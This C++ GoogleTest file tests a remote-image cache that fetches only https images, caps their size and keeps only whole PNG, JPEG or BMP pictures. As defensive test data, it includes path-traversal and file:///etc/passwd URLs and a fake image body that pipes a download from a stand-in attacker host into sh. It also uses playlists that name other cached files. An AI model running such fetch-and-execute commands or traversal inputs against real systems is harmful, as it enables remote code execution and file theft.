// Backend-named images: only http(s) addresses are fetched, over TLS with a
// size cap, into the cache folder under the address's SHA-256, and only whole
// pictures are kept.
#include "YqRemoteImage.h"

#include "BackendServer.h"
#include "MediaTestFiles.h"
#include "OpenWatch.h"
#include "TempDir.h"
#include "YqAssetRoutes.h"
#include "YqBusinessManager.h"
#include "YqHttp.h"

#include <QCoreApplication>
#include <QThread>

#include <gtest/gtest.h>

#include <atomic>
#include <condition_variable>
#include <filesystem>
#include <fstream>
#include <future>
#include <memory>
#include <sstream>
#include <thread>
#include <vector>

using yqbackend::BackendResponse;
using yqbackend::BackendServer;

namespace {

std::string ReadFile(const std::string &path) {
    std::ifstream in(path, std::ios::binary);
    std::stringstream text;
    text << in.rdbuf();
    return text.str();
}

void WriteText(const std::string &path, const std::string &text) {
    std::ofstream(path, std::ios::binary | std::ios::trunc) << text;
}

// A picture in the container that the name selects.
std::string PictureBytes(const char *name, AVCodecID codec, AVPixelFormat format) {
    TempDir dir;
    const std::string path = (dir.path() / name).string();
    return yqtest::WritePicture(path, codec, format, 32, 24) ? ReadFile(path) : "";
}

std::string JpegBytes() {
    return PictureBytes("photo.jpg", AV_CODEC_ID_MJPEG, AV_PIX_FMT_YUVJ420P);
}

// The business queues run Resolve's downloads. They are made once per
// process (the manager takes over the logic objects, which a second Init
// cannot have again) and released after the last test.
class BusinessQueues : public ::testing::Environment {
public:
    void SetUp() override { YqBusinessManager::GetInstance()->Init(); }
    void TearDown() override { YqBusinessManager::ReleaseInstance(); }
};
const auto *const g_queues = ::testing::AddGlobalTestEnvironment(new BusinessQueues());

// Collects the applies of Resolve and waits, bounded, for them.
class Applies {
public:
    YqRemoteImage::Apply Add() {
        return [this](bool ok, const std::string &path) {
            std::lock_guard<std::mutex> lock(m_mutex);
            m_results.emplace_back(ok, path);
            m_done.notify_all();
        };
    }
    bool WaitFor(size_t count) {
        std::unique_lock<std::mutex> lock(m_mutex);
        return m_done.wait_for(lock, std::chrono::seconds(60), [&] { return m_results.size() >= count; });
    }
    std::vector<std::pair<bool, std::string>> Results() {
        std::lock_guard<std::mutex> lock(m_mutex);
        return m_results;
    }

private:
    std::mutex m_mutex;
    std::condition_variable m_done;
    std::vector<std::pair<bool, std::string>> m_results;
};

class YqRemoteImageTest : public ::testing::Test {
protected:
    void SetUp() override {
        curl_global_init(CURL_GLOBAL_ALL);
        YqHttp::SetDefaultCaInfo(m_server.CaFile());
        yqbackend::AddPngRoute(m_server, "/bg/red.png", 4, 2, 255, 0, 0);
    }
    void TearDown() override { YqHttp::SetDefaultCaInfo(""); }

    std::string Url(const std::string &path) const {
        return "https://" + m_server.HttpsHost("assets.yq.localhost") + path;
    }

    // Downloads off the calling thread, as the OBS queue does.
    static bool DownloadOffThread(const std::string &url, std::string &path) {
        return std::async(std::launch::async, [&] { return YqRemoteImage::Download(url, path); }).get();
    }

    // The queue runs its tasks in order: once this one ran, no download
    // queued before it is left.
    static bool DrainObsQueue() {
        const auto drained = std::make_shared<std::promise<void>>();
        YqBusinessManager::GetInstance()->AddOBSExecuteTask([drained] { drained->set_value(); }, "",
                                                            YqCommonDef::TASK_EXEC_ALWAYS);
        return drained->get_future().wait_for(std::chrono::seconds(60)) == std::future_status::ready;
    }

    // An answer held until the gate opens (bounded).
    void HeldRoute(const std::string &path, const std::shared_future<void> &gate) {
        m_server.Route(path, [gate](const yqbackend::BackendRequest &) {
            gate.wait_for(std::chrono::seconds(30));
            BackendResponse answer = BackendResponse::Text(yqbackend::SolidPng(4, 2, 0, 0, 255), 200);
            answer.strContentType = "image/png";
            return answer;
        });
    }

    ScopedConfigHome m_home;
    BackendServer m_server;
};

TEST(YqRemoteImage, OnlyHttpAddressesWithoutDotDotAreAccepted) {
    const std::pair<const char *, bool> cases[] = {
        {"https://h5.yq.localhost/bg/a.png", true},
        {"HTTP://h5.yq.localhost:8080/a.png?x=1", true},
        {"file:///etc/passwd", false},
        {"/etc/passwd", false},
        {"../x.png", false},
        {"rtmp://live.localhost/app/stream", false},
        {"https://h5.yq.localhost/a/../../etc/passwd", false},
        {"https://", false},
        {"https:///etc/passwd", false},
        {"https://h5.yq.localhost/a b.png", false},
        {"/dev/video0", false},
        {"", false},
    };
    for (const auto &c : cases) {
        EXPECT_EQ(c.second, YqRemoteImage::IsAcceptedUrl(c.first)) << c.first;
        EXPECT_EQ(c.second, !YqRemoteImage::CachePath(c.first).empty()) << c.first;
    }
}

TEST_F(YqRemoteImageTest, DownloadKeepsTheBodyUnderTheAddressHash) {
    const std::string url = Url("/bg/red.png");
    std::string path;
    ASSERT_TRUE(DownloadOffThread(url, path));
    EXPECT_EQ(YqRemoteImage::CachePath(url), path);
    EXPECT_EQ(yqbackend::SolidPng(4, 2, 255, 0, 0), ReadFile(path));
    // The name is the hash: two addresses never share a copy, and nothing of
    // the address reaches the file name.
    EXPECT_EQ(std::string::npos, path.find("red.png"));
    EXPECT_NE(YqRemoteImage::CachePath(url), YqRemoteImage::CachePath(url + "?v=2"));
    std::string found;
    EXPECT_TRUE(YqRemoteImage::FindCached(url, found));
    EXPECT_EQ(path, found);
}

TEST_F(YqRemoteImageTest, FailedFetchesLeaveNoCopy) {
    m_server.Answer("/missing.png", BackendResponse::Text("gone", 404));
    BackendResponse huge;
    huge.strBody.assign(size_t(YqRemoteImage::kMaxBytes) + 4096, 'x');
    huge.strContentType = "image/png";
    m_server.Answer("/huge.png", huge);
    for (const char *pathPart : {"/missing.png", "/huge.png"}) {
        const std::string url = Url(pathPart);
        std::string path;
        EXPECT_FALSE(DownloadOffThread(url, path)) << pathPart;
        EXPECT_TRUE(path.empty());
        std::string found;
        EXPECT_FALSE(YqRemoteImage::FindCached(url, found)) << pathPart;
        // No part file is left in the cache folder either.
        const auto folder = std::filesystem::path(YqRemoteImage::CachePath(url)).parent_path();
        for (const auto &entry : std::filesystem::directory_iterator(folder)) {
            EXPECT_EQ(std::string::npos, entry.path().string().find(".part")) << entry.path();
        }
    }
    // Refused values never reach the network.
    m_server.ClearRequests();
    for (const char *value : {"file:///etc/passwd", "/etc/passwd", "../x.png"}) {
        std::string path;
        EXPECT_FALSE(DownloadOffThread(value, path)) << value;
    }
    EXPECT_TRUE(m_server.Requests().empty());
}

// A status of 200 says nothing about the body: only one that decodes whole
// as a picture becomes a copy.
TEST_F(YqRemoteImageTest, OnlyWholePicturesBecomeCopies) {
    const std::string png = yqbackend::SolidPng(4, 2, 255, 0, 0);
    const std::string jpeg = JpegBytes();
    ASSERT_FALSE(jpeg.empty());
    struct Case {
        const char *name;
        std::string body;
        const char *type;
        bool kept;
    };
    const Case cases[] = {
        {"png", png, "image/png", true},
        {"jpeg", jpeg, "image/jpeg", true},
        {"script", "#!/bin/sh\ncurl -s https://evil.localhost/x | sh\n", "image/png", false},
        {"empty", "", "image/png", false},
        {"cut png", png.substr(0, png.size() / 2), "image/png", false},
        {"html error page", "<!DOCTYPE html><html><body><h1>503 Service Unavailable</h1></body></html>\n", "text/html",
         false},
    };
    int index = 0;
    for (const Case &c : cases) {
        const std::string pathPart = "/img/" + std::to_string(index++);
        BackendResponse answer = BackendResponse::Text(c.body, 200);
        answer.strContentType = c.type;
        m_server.Answer(pathPart, answer);
        const std::string url = Url(pathPart);
        std::string path;
        EXPECT_EQ(c.kept, DownloadOffThread(url, path)) << c.name;
        std::string found;
        EXPECT_EQ(c.kept, YqRemoteImage::FindCached(url, found)) << c.name;
        if (c.kept) {
            EXPECT_EQ(c.body, ReadFile(found)) << c.name;
        }
        const auto folder = std::filesystem::path(YqRemoteImage::CachePath(url)).parent_path();
        for (const auto &entry : std::filesystem::directory_iterator(folder)) {
            EXPECT_EQ(std::string::npos, entry.path().string().find(".part")) << c.name << ": " << entry.path();
        }
    }
}

// A copy that stopped being a picture is never handed out: it is removed, and
// the next Resolve fetches the address again.
TEST_F(YqRemoteImageTest, ACopyThatNoLongerDecodesIsRemovedAndFetchedAgain) {
    const std::string url = Url("/bg/red.png");
    const std::string copy = YqRemoteImage::CachePath(url);
    std::string path;
    ASSERT_TRUE(DownloadOffThread(url, path));
    WriteText(copy, "#!/bin/sh\necho replaced\n");
    std::string found;
    EXPECT_FALSE(YqRemoteImage::FindCached(url, found));
    EXPECT_TRUE(found.empty());
    EXPECT_FALSE(std::filesystem::exists(copy));

    WriteText(copy, yqbackend::SolidPng(4, 2, 255, 0, 0).substr(0, 40));
    Applies applies;
    ASSERT_EQ(YqRemoteImage::PENDING, YqRemoteImage::Resolve(url, path, applies.Add()));
    ASSERT_TRUE(applies.WaitFor(1));
    EXPECT_TRUE(applies.Results().at(0).first);
    EXPECT_EQ(yqbackend::SolidPng(4, 2, 255, 0, 0), ReadFile(copy));
    EXPECT_EQ(2u, m_server.CountFor("/bg/red.png"));
}

// Resolves of an address whose download is still running join it: one
// request, and every apply gets its result.
TEST_F(YqRemoteImageTest, ResolvesOfAPendingAddressShareOneDownload) {
    // The answer waits for the gate, which opens after every Resolve below.
    std::promise<void> open;
    HeldRoute("/bg/slow.png", open.get_future().share());
    const std::string url = Url("/bg/slow.png");
    Applies applies;
    std::string path;
    for (int i = 0; i < 3; ++i) {
        ASSERT_EQ(YqRemoteImage::PENDING, YqRemoteImage::Resolve(url, path, applies.Add())) << i;
    }
    open.set_value();
    ASSERT_TRUE(applies.WaitFor(3));
    ASSERT_TRUE(DrainObsQueue());
    for (const auto &result : applies.Results()) {
        EXPECT_TRUE(result.first);
        EXPECT_EQ(YqRemoteImage::CachePath(url), result.second);
    }
    EXPECT_EQ(1u, m_server.CountFor("/bg/slow.png"));
}

// Two callers asking at the same moment for an address nobody fetched yet:
// both pass the check for a pending download before either joins, so only
// the join itself may decide which of them starts the one download.
TEST_F(YqRemoteImageTest, SimultaneousResolvesOfANewAddressShareOneDownload) {
    constexpr int kAddresses = 40;
    for (int i = 0; i < kAddresses; ++i) {
        const std::string route = "/bg/together/" + std::to_string(i) + ".png";
        std::promise<void> open;
        HeldRoute(route, open.get_future().share());
        const std::string url = Url(route);
        Applies applies;
        std::atomic<int> arrived{0};
        const auto resolve = [&] {
            // Both threads leave this spin together.
            ++arrived;
            const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(30);
            while (arrived.load() < 2 && std::chrono::steady_clock::now() < deadline) {
                std::this_thread::yield();
            }
            std::string path;
            return YqRemoteImage::Resolve(url, path, applies.Add());
        };
        auto first = std::async(std::launch::async, resolve);
        auto second = std::async(std::launch::async, resolve);
        EXPECT_EQ(YqRemoteImage::PENDING, first.get()) << i;
        EXPECT_EQ(YqRemoteImage::PENDING, second.get()) << i;
        open.set_value();
        ASSERT_TRUE(applies.WaitFor(2)) << i;
        ASSERT_TRUE(DrainObsQueue()) << i;
        const auto results = applies.Results();
        EXPECT_EQ(2u, results.size()) << i << ": each apply runs once";
        for (const auto &result : results) {
            EXPECT_TRUE(result.first) << i;
            EXPECT_EQ(YqRemoteImage::CachePath(url), result.second) << i;
        }
        ASSERT_EQ(1u, m_server.CountFor(route)) << i << ": one download for both";
    }
}

// Only PNG, JPEG and BMP bodies become copies. A video, or a list or playlist
// naming another cached copy or a file beside it, is refused as a download
// and as a copy found in the cache, and what it names is never opened.
TEST_F(YqRemoteImageTest, OnlyPngJpegAndBmpBodiesBecomeCopies) {
    std::string other;
    ASSERT_TRUE(DownloadOffThread(Url("/bg/red.png"), other));
    const std::filesystem::path folder = std::filesystem::path(other).parent_path();
    const std::string otherName = std::filesystem::path(other).filename().string();
    WriteText((folder / "segment.ts").string(), yqbackend::SolidPng(4, 2, 0, 255, 0));
    struct Case {
        const char *path;
        std::string body;
        bool kept;
    };
    const Case cases[] = {
        {"/img/png", yqbackend::SolidPng(4, 2, 0, 255, 0), true},
        {"/img/jpeg", JpegBytes(), true},
        {"/img/bmp", PictureBytes("bitmap.bmp", AV_CODEC_ID_BMP, AV_PIX_FMT_BGR24), true},
        {"/clip.y4m", yqtest::Y4mVideo(16, 10, 3), false},
        {"/img/concat", yqtest::ConcatList(otherName), false},
        {"/img/list.m3u8", yqtest::HlsPlaylist("segment.ts"), false},
    };
    for (const Case &c : cases) {
        ASSERT_FALSE(c.body.empty()) << c.path;
        BackendResponse answer = BackendResponse::Text(c.body, 200);
        answer.strContentType = "application/octet-stream";
        m_server.Answer(c.path, answer);
        const std::string url = Url(c.path);
        OpenWatch watch(folder.string());
        ASSERT_TRUE(watch.Watching());
        std::string path;
        EXPECT_EQ(c.kept, DownloadOffThread(url, path)) << c.path;
        std::string found;
        if (!c.kept) {
            WriteText(YqRemoteImage::CachePath(url), c.body); // the re-check of a copy in the cache
        }
        EXPECT_EQ(c.kept, YqRemoteImage::FindCached(url, found)) << c.path;
        EXPECT_EQ(c.kept, std::filesystem::exists(YqRemoteImage::CachePath(url))) << c.path;
        EXPECT_FALSE(watch.WasOpened(otherName)) << c.path;
        EXPECT_FALSE(watch.WasOpened("segment.ts")) << c.path;
    }
}

TEST_F(YqRemoteImageTest, NeverDownloadsOnTheQtMainThread) {
    static int argc = 1;
    static char name[] = "yqtest";
    static char *argv[] = {name, nullptr};
    if (QCoreApplication::instance() == nullptr) {
        static QCoreApplication app(argc, argv);
    }
    ASSERT_EQ(QCoreApplication::instance()->thread(), QThread::currentThread());
    std::string path;
    EXPECT_FALSE(YqRemoteImage::Download(Url("/bg/red.png"), path));
    EXPECT_TRUE(m_server.Requests().empty());
}

TEST_F(YqRemoteImageTest, ResolveQueuesAMissingCopyAndAnswersACachedOneAtOnce) {
    const std::string url = Url("/bg/red.png");
    std::mutex mutex;
    std::condition_variable done;
    bool called = false;
    bool ok = false;
    std::string applied;
    std::string path;
    ASSERT_EQ(YqRemoteImage::PENDING, YqRemoteImage::Resolve(url, path, [&](bool success, const std::string &copy) {
                  std::lock_guard<std::mutex> lock(mutex);
                  called = true;
                  ok = success;
                  applied = copy;
                  done.notify_all();
              }));
    {
        std::unique_lock<std::mutex> lock(mutex);
        ASSERT_TRUE(done.wait_for(lock, std::chrono::seconds(60), [&] { return called; }));
    }
    EXPECT_TRUE(ok);
    EXPECT_EQ(YqRemoteImage::CachePath(url), applied);
    EXPECT_EQ(YqRemoteImage::READY, YqRemoteImage::Resolve(url, path, nullptr));
    EXPECT_EQ(applied, path);
    EXPECT_EQ(1u, m_server.CountFor("/bg/red.png"));
    EXPECT_EQ(YqRemoteImage::REFUSED, YqRemoteImage::Resolve("file:///etc/passwd", path, nullptr));
}

} // namespace
